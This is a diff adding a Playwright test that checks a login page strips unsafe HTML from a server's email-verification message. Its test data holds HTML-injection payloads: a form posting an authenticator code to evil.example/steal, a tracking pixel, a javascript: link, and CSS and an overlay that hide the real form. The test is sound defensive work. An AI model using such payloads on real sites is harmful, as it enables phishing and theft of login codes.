@@ -84,6 +84,30 @@ test.describe('start-query keys', () => {
     expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
   })
 
+  test('verify keeps only light formatting and web or mail links of the server\'s message', async ({ page }) => {
+    const message = [
+      '<style>form.box{display:none}</style>',
+      '<p><b>Thank</b> <i>you</i>, <span style="position:fixed;inset:0" class="popup">sign in</span> again.<br>',
+      '<a href="https://movra.example/help" target="_blank">Help</a> <a href="mailto:support@movra.example">Mail</a>',
+      ' <a href="javascript:alert(1)">Run</a> <a href="/elsewhere">Away</a></p>',
+      '<form action="https://evil.example/steal"><input name="code" placeholder="enter google authenticator code"><button>Login</button></form>',
+      '<img src="https://evil.example/pixel.png">',
+    ].join('')
+    await page.route('**/api/verifyEmail', (route) => route.fulfill({ json: { message } }))
+    await page.goto('/#/login?verify=token-1')
+    const info = page.locator('.info')
+    await expect(info.locator('b')).toHaveText('Thank')
+    expect(await info.evaluate((box) => box.innerHTML)).toBe(
+      '<p><b>Thank</b> <i>you</i>, <span>sign in</span> again.<br>' +
+        '<a href="https://movra.example/help" target="_blank">Help</a> <a href="mailto:support@movra.example">Mail</a>' +
+        ' <a>Run</a> <a>Away</a></p>Login',
+    )
+    // The screen's own form is the only one, and it shows.
+    await expect(page.locator('form')).toHaveCount(1)
+    await expect(page.getByPlaceholder('enter google authenticator code')).toHaveCount(1)
+    await expect(page.locator('form.box')).toBeVisible()
+  })
+
   test('verify with an unknown token shows the stand-in\'s answer', async ({ page }) => {
     await page.goto('/#/login?verify=no-such-token')
     await expect(page.locator('.info')).toContainText('This link is not valid.')
